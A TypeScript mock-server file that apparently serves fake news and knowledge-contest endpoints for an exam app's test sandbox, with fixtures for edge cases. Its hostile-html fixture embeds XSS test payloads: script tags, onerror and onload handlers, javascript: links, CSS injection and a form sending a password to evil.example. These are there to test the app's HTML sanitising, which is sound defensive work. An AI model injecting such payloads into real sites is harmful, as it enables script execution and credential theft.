import type { Context, Hono } from 'hono'
import { expired, tokenOf } from './auth'
import { fail, ok } from './envelope'
import {
  contestCounts,
  contestTries,
  openContestTry,
  seedContestTry,
  seedTrainingWith,
  triesToday,
  type ContestTryOptions,
} from './exam_training'
import { BROKEN_PICTURE, mediaDataUrl, mediaUrl } from './media'
import { BROKEN_PICTURES_FIXTURE, defineFixture, fixtureOn, HOSTILE_FIXTURE } from './fixtures'
import type { SandboxData, SandboxState } from './state'

/*
 * The exam centre's news (carousel, notices, bodies) and knowledge contests (list, detail,
 * joining, attempts, rankings), and the test control of the student record's shape.
 * Notable news: 1 a body with a heading, a link, a picture and a table (a hostile one under the
 * hostile-html fixture: script, handlers, javascript: and http links, a wide image, a video
 * frame); the news-edges fixture puts 13 without a body and 14 published at time 0 ahead.
 * Notable contests: 1 an open contest (1,000-row total ranking); 2 a password contest
 * (password "contest123"); 3 times 0; 4 a broken banner; 5 has used today's three tries;
 * 6 answers an empty contest number; 7 refuses without a message; 8 has no tries; 9-22 more.
 * A try (the answering runtime's contest attempt) is scored from its answers when asked.
 */

const DAY = 24 * 3600
export const CONTEST_PASSWORD = 'contest123'
const RANKING_SIZE = 1000

interface ContestStore {
  joins: number
  /** Fields laid over the student record ("auth_status", "department": null, ...). */
  studentPatch: Record<string, unknown>
}

const byData = new WeakMap<SandboxData, ContestStore>()

function store(state: SandboxState): ContestStore {
  let s = byData.get(state.data)
  if (!s) {
    s = { joins: 0, studentPatch: {} }
    byData.set(state.data, s)
  }
  return s
}

function tryOptions(contest: ContestRow, startedAt: number): ContestTryOptions {
  return {
    contestId: contest.id,
    questionCount: contest.question_count,
    points: contest.score_per_question,
    cycleCount: contest.cycle_count,
    startedAt,
  }
}

/** Earlier tries, scored from their answers: one of the open contest, one of the password one, and today's three of the full one. */
function seedTries(state: SandboxState): void {
  const t = state.data.startedAt
  const rows = contests(t)
  const row = (id: number) => rows.find((c) => c.id === id)!
  seedContestTry(state, 'CN-1-A', tryOptions(row(1), t - 2 * DAY), 9, t - 2 * DAY + 600)
  seedContestTry(state, 'CN-2-A', tryOptions(row(2), t - DAY), 7, t - DAY + 600)
  for (const n of [1, 2, 3])
    seedContestTry(state, `CN-5-${n}`, tryOptions(row(5), t - 4 + n), 5 + n, t - 3 + n)
}

seedTrainingWith(seedTries)

export const CONTEST_EDGES = defineFixture('contest-edges', {
  description:
    'three contests turn faulty: 横幅失效竞赛 (its banner answers 404), 无编号竞赛 (the join answers no number), 无提示拒绝竞赛 (the join is refused without a message)',
})

export const CONTEST_TRY_EDGES = defineFixture('contest-try-edges', {
  description: '安全在我心知识竞赛 gains a try never finished (answer time "--") and one without a number',
  apply: (state) => {
    const t = state.data.startedAt
    const row = contests(t).find((c) => c.id === 1)!
    openContestTry(state, 'CN-1-B', tryOptions(row, t - 2 * DAY + 3600))
    seedContestTry(state, '', tryOptions(row, t - 2 * DAY + 7200), 0, t - 2 * DAY + 7800)
  },
})

/** The student record as the test laid it over the seeded one. */
export function studentPatch(state: SandboxState): Record<string, unknown> {
  return store(state).studentPatch
}

// ---- news ----

interface NewsRow {
  news_id: number
  news_title: string
  news_big_img: string
  news_publish_time: number
  body: string | null
}

export const HOSTILE_BODY =
  '<h2>实验室安全月活动通知</h2>' +
  '<p>各学院：为加强实验室安全管理，现将有关事项通知如下。</p>' +
  '<script>window.__newsHacked = "script"; window.Capacitor && window.Capacitor.toNative && window.Capacitor.toNative("App","exitApp")</script>' +
  '<img src="x" onerror="window.parent.__newsHacked = \'onerror\'">' +
  '<svg onload="window.top.__newsHacked = \'svg\'"><circle r="4"/></svg>' +
  '<p><a href="javascript:window.top.__newsHacked=\'link\'" data-testid="js-link">点击领取奖品</a></p>' +
  '<p><a href="http://insecure.example.com/form">报名表（http）</a></p>' +
  '<p><a href="https://www.example.edu.cn/safety/rules.html">实验室安全管理办法</a></p>' +
  '<p><img src="data:image/svg+xml;base64,' +
  Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg" width="1600" height="400"><rect width="1600" height="400" fill="#4a90e2"/></svg>',
  ).toString('base64') +
  '" alt="宽图"></p>' +
  '<div class="video-container"><iframe src="https://player.example.com/embed/safety" allowfullscreen></iframe></div>' +
  '<iframe src="http://insecure.example.com/embed"></iframe>' +
  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>5月6日</td><td>安全检查</td></tr></table>' +
  '<blockquote>安全第一，预防为主。</blockquote>' +
  '<p style="background:url(javascript:alert(1))">样式注入</p>' +
  '<form action="https://evil.example/steal"><input name="pwd"></form>'

/** The notices, newest first: title and first paragraph (the first has its own body, NEWS_BODY). */
const NOTICES: [string, string][] = [
  ['关于开展实验室安全月活动的通知', ''],
  ['期末考试安排及考场纪律要求', '期末考试将于第十八周开始，请考生提前十五分钟入场，携带学生证和身份证。'],
  ['知识竞赛“安全在我心”开赛啦', '竞赛面向全体师生，每人每天可答题三次，取最高成绩计入排名。'],
  ['关于做好实验室危化品专项检查的通知', '各实验室请于本周内完成危险化学品台账自查，学院将组织抽查。'],
  ['图书馆系统升级维护公告', '图书馆借还系统将于本周六 8:00-18:00 升级，期间暂停自助借还。'],
  ['关于组织参加全国大学生数学竞赛的通知', '有意参赛的同学请于月底前在所在学院教务办公室报名。'],
  ['网络安全宣传周活动安排', '宣传周期间将举办网络安全讲座和知识问答，欢迎师生参加。'],
  ['本学期补考报名通知', '需要补考的同学请在教务系统提交补考申请，逾期不再受理。'],
  ['关于做好假期安全工作的提醒', '离校前请关闭宿舍电源、锁好门窗，外出注意交通安全。'],
  ['教务系统账号实名认证通知', '请尚未完成实名认证的同学尽快登录教务系统完成认证。'],
  [
    '消防演练活动通知，请全体师生准时参加，演练期间请听从指挥有序撤离，切勿拥挤踩踏',
    '演练当天警报响起后，请沿疏散指示就近撤离至操场集合。',
  ],
  ['实验室开放预约规则调整说明', '自下周起，开放实验室改为提前一天在线预约，每次不超过三小时。'],
]

/** The notices, an hour and more before `t` (the world's start), one a day. */
function newsRows(t: number, hostile: boolean, broken: boolean, edges: boolean): NewsRow[] {
  const rows = NOTICES.map(([title, paragraph], i): NewsRow => {
    const id = i + 1
    return {
      news_id: id,
      news_title: title,
      news_big_img: broken ? BROKEN_PICTURE : i % 3 === 2 ? '' : mediaUrl(`news-${id}`, title.slice(0, 12)),
      news_publish_time: t - 3600 - i * DAY,
      body:
        id === 1
          ? hostile
            ? HOSTILE_BODY
            : NEWS_BODY
          : `<p>${paragraph}</p><p>详情请咨询所在学院教务办公室。</p>`,
    }
  })
  return edges ? [...newsEdges(t, broken), ...rows] : rows
}

export const NEWS_EDGES_FIXTURE = defineFixture('news-edges', {
  description:
    'two notices ahead of the others: 没有正文的通知 (no body) and 时间未公布的公告 (published at time 0)',
})

/** The news-edges notices: one without a body, one published at time 0. */
function newsEdges(t: number, broken: boolean): NewsRow[] {
  return [
    {
      news_id: 13,
      news_title: '没有正文的通知',
      news_big_img: broken ? BROKEN_PICTURE : '',
      news_publish_time: t - 600,
      body: null,
    },
    {
      news_id: 14,
      news_title: '时间未公布的公告',
      news_big_img: broken ? BROKEN_PICTURE : '',
      news_publish_time: 0,
      body: '<p>发布时间待定。</p>',
    },
  ]
}

/** The first notice as a person reads it: headings, a link, a wide picture and a table. */
const NEWS_BODY =
  '<h2>实验室安全月活动通知</h2>' +
  '<p>各学院：为加强实验室安全管理，现将有关事项通知如下。</p>' +
  '<p><a href="https://www.example.edu.cn/safety/rules.html">实验室安全管理办法</a></p>' +
  `<p><img src="${mediaDataUrl('news-safety-month', '安全月')}" alt="安全月"></p>` +
  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>第一周</td><td>安全检查</td></tr></table>' +
  '<blockquote>安全第一，预防为主。</blockquote>'

function newsJson(row: NewsRow, withBody: boolean): Record<string, unknown> {
  const json: Record<string, unknown> = {
    news_id: row.news_id,
    news_title: row.news_title,
    news_big_img: row.news_big_img,
    news_publish_time: row.news_publish_time,
    news_mini_cont: '',
  }
  if (withBody) json['news_content'] = row.body === null ? null : { news_content: row.body }
  return json
}

const page = (data: unknown[], perPage: number) => ({
  total: data.length,
  per_page: perPage,
  current_page: 1,
  last_page: Math.max(1, Math.ceil(data.length / perPage)),
  data,
})

// ---- contests ----

interface ContestRow {
  id: number
  name: string
  banner_image: string
  start_time: number
  end_time: number
  cycle_count: number
  question_count: number
  score_per_question: number
  permission_type: number
  contest_notice: string
}

const CONTEST_NOTICE = '<p>1. 每天可参与<b>3</b>次，取最高分计入排名。</p><p>2. 答题过程中请勿退出。</p>'
const HOSTILE_CONTEST_NOTICE =
  CONTEST_NOTICE +
  '<img src="x" onerror="window.__contestHacked = 1"><script>window.__contestHacked = 2</script>' +
  '<a href="javascript:window.__contestHacked = 3">规则</a>'

/** The contests, their windows placed from `t` (the world's start). */
function contests(t: number, broken = false, hostile = false, edges = false): ContestRow[] {
  return Array.from({ length: 22 }, (_, i) => {
    const id = i + 1
    const name = `安全知识竞赛第${id}期`
    const row: ContestRow = {
      id,
      name,
      banner_image: mediaUrl(`contest-${id}`, name),
      start_time: t - 5 * DAY + i * 3600,
      end_time: t + 20 * DAY,
      cycle_count: 3,
      question_count: 10,
      score_per_question: 10,
      permission_type: 1,
      contest_notice: hostile ? HOSTILE_CONTEST_NOTICE : CONTEST_NOTICE,
    }
    switch (id) {
      case 1:
        return { ...row, name: '安全在我心知识竞赛' }
      case 2:
        return { ...row, name: '口令竞赛', permission_type: 3 }
      case 3:
        return { ...row, name: '时间待定竞赛', start_time: 0, end_time: 0 }
      case 4:
        return edges ? { ...row, name: '横幅失效竞赛', banner_image: BROKEN_PICTURE } : row
      case 5:
        return { ...row, name: '次数已满竞赛' }
      case 6:
        return edges ? { ...row, name: '无编号竞赛' } : row
      case 7:
        return edges ? { ...row, name: '无提示拒绝竞赛' } : row
      case 8:
        return { ...row, name: '新开竞赛', banner_image: '' }
      default:
        return row
    }
  }).map((row) =>
    // each banner is drawn with its contest's name; contest 8 has none (and contest 4's fails among the edges)
    row.banner_image === '' || row.banner_image === BROKEN_PICTURE
      ? row
      : { ...row, banner_image: broken ? BROKEN_PICTURE : mediaUrl(`contest-${row.id}`, row.name) },
  )
}

const NAMES = ['张三', '李四', '王五', '赵六', '钱七', '孙八', '周九', '吴十']
const CLASSES = ['软件2301班', '计科2302班', '网络2301班', '数媒2303班', '信安2301班', '物联2302班']

/** Personal lines: ties at the top, names missing in the daily list, none weekly. */
function personalLines(contestId: number, type: string): unknown[] {
  const line = (rank: number, name: string | null, score: number, i: number) => ({
    id: i + 1,
    contest_id: contestId,
    rank,
    answer_score: score,
    is_current_user: i === 4,
    student: name === null ? null : { id: 100 + i, student_name: name },
  })
  switch (type) {
    case 'daily':
      return [
        line(1, '张三', 100, 0),
        { id: 2, contest_id: contestId, rank: 2, answer_score: 90 },
        line(3, '', 80, 2),
        line(4, '李四', 70, 3),
      ]
    case 'weekly':
      return []
    case 'monthly':
      return Array.from({ length: 20 }, (_, i) => line(i + 1, `${NAMES[i % 8]}${i + 1}`, 200 - i * 5, i))
    default: {
      // two students tie for first, then one rank is skipped
      const size = contestId === 1 ? RANKING_SIZE : 30
      return Array.from({ length: size }, (_, i) =>
        line(i < 2 ? 1 : i + 1, `${NAMES[i % 8]}${i + 1}`, i < 2 ? 300 : 300 - i, i),
      )
    }
  }
}

function classLines(type: string): unknown[] {
  const line = (name: string | null, score: number, i: number) => ({
    dept_id: i + 1,
    total_score: score,
    participant_count: String(10 + i),
    dept: name === null ? null : { dept_id: i + 1, dept_name: name },
  })
  switch (type) {
    case 'daily':
      return [line(null, 500, 0), line('', 400, 1), line('软件2301班', 300, 2), line('计科2302班', 300, 3)]
    case 'weekly':
      return []
    default:
      // equal scores still give medals by position
      return CLASSES.map((name, i) => line(name, i < 2 ? 900 : 900 - i * 50, i))
  }
}

// ---- the routes ----

/** Endpoints below the exam API. */
export function registerContestRoutes(api: Hono, state: SandboxState): void {
  const now = () => state.nowSeconds()
  const signedIn = (c: Context) => state.data.exam.tokens[tokenOf(c)] !== undefined
  const hostile = () => fixtureOn(state, HOSTILE_FIXTURE)
  const broken = () => fixtureOn(state, BROKEN_PICTURES_FIXTURE)
  const edges = () => fixtureOn(state, CONTEST_EDGES)
  const news = () => newsRows(state.data.startedAt, hostile(), broken(), fixtureOn(state, NEWS_EDGES_FIXTURE))
  const allContests = () => {
    store(state)
    return contests(state.data.startedAt, broken(), hostile(), edges())
  }
  const contestOf = (c: Context) => allContests().find((x) => x.id === Number(c.req.query('contest_id')))

  api.get('/api/news/appNoticeSlider', (c) => {
    const rows = news().slice(0, 10)
    return c.json(
      ok(
        page(
          rows.map((r) => newsJson(r, false)),
          10,
        ),
      ),
    )
  })

  api.get('/api/news/appNoticeNews', (c) => {
    const size = Number(c.req.query('pageSize') ?? 10) || 10
    const rows = news()
    // the server sends a whole page, the app shows its first ten
    return c.json(
      ok({
        ...page(
          rows.map((r) => newsJson(r, false)),
          size,
        ),
        per_page: size,
      }),
    )
  })

  api.get('/api/news/info', (c) => {
    const row = news().find((r) => String(r.news_id) === c.req.query('news_id'))
    return row ? c.json(ok(newsJson(row, true))) : c.json(fail(404, '新闻不存在或已下线'))
  })

  api.get('/lua/exam/KnowledgeContest/getContestList', (c) => {
    if (!signedIn(c)) return expired(c)
    const size = Number(c.req.query('pageSize') ?? 20) || 20
    const all = allContests()
    return c.json(ok({ ...page(all.slice(0, size), size), total: all.length, last_page: 2 }))
  })

  api.get('/lua/exam/KnowledgeContest/getContestDetails', (c) => {
    if (!signedIn(c)) return expired(c)
    const contest = contestOf(c)
    if (!contest) return c.json(ok(null))
    const records = contestTries(state, contest.id).map((a) => ({
      contest_id: contest.id,
      contest_no: a.no,
      answer_end_time: a.finishedAt,
      ...contestCounts(a),
    }))
    return c.json(ok({ ...contest, records }))
  })

  api.get('/lua/exam/KnowledgeContest/joinContest', (c) => {
    if (!signedIn(c)) return expired(c)
    const contest = contestOf(c)
    if (!contest) return c.json(fail(404, '竞赛不存在'))
    const password = c.req.query('password')
    if (contest.permission_type === 3) {
      if (password === undefined) return c.json(fail(1, '请输入竞赛密码'))
      if (password !== CONTEST_PASSWORD) return c.json(fail(1, '竞赛密码错误'))
    }
    if (contest.start_time > 0 && now() < contest.start_time) return c.json(fail(1, '竞赛尚未开始'))
    if (contest.end_time > 0 && now() >= contest.end_time) return c.json(fail(1, '竞赛已结束'))
    if (triesToday(state, contest.id, now()) >= contest.cycle_count)
      return c.json(fail(1, '今日答题次数已用完'))
    if (edges() && contest.id === 6) return c.json(ok({ contest_no: '' }))
    if (edges() && contest.id === 7) return c.json(fail(1, ''))
    const s = store(state)
    s.joins++
    const contestNo = `CN-${contest.id}-${s.joins}`
    openContestTry(state, contestNo, tryOptions(contest, now()))
    return c.json(ok({ contest_no: contestNo, contest_id: contest.id }))
  })

  api.get('/lua/exam/KnowledgeContest/getContestAnswerDetails', (c) => {
    if (!signedIn(c)) return expired(c)
    return c.json(fail(1, '答题记录不存在'))
  })

  api.get('/lua/exam/KnowledgeContest/getPersonalRanking', (c) => {
    if (!signedIn(c)) return expired(c)
    const lines = personalLines(Number(c.req.query('contest_id')), c.req.query('ranking_type') ?? '')
    return c.json(ok(page(lines, lines.length || 20)))
  })

  api.get('/lua/exam/KnowledgeContest/getDepartmentRanking', (c) => {
    if (!signedIn(c)) return expired(c)
    const lines = classLines(c.req.query('ranking_type') ?? '')
    return c.json(ok(page(lines, lines.length || 20)))
  })
}

/** Outside the APIs: the pictures, and the test control of the student record. */
export function registerContestTestRoutes(app: Hono, state: SandboxState): void {
  // fields laid over the student record from now on, e.g. {"auth_status": 0, "department": null}
  app.post('/sandbox/_test/exam/student', async (c) => {
    const patch: unknown = await c.req.json().catch(() => undefined)
    if (typeof patch !== 'object' || patch === null || Array.isArray(patch))
      return c.json(fail(400, '请求体须为 JSON 对象'), 400)
    store(state).studentPatch = patch as Record<string, unknown>
    return c.json(ok(store(state).studentPatch))
  })
}
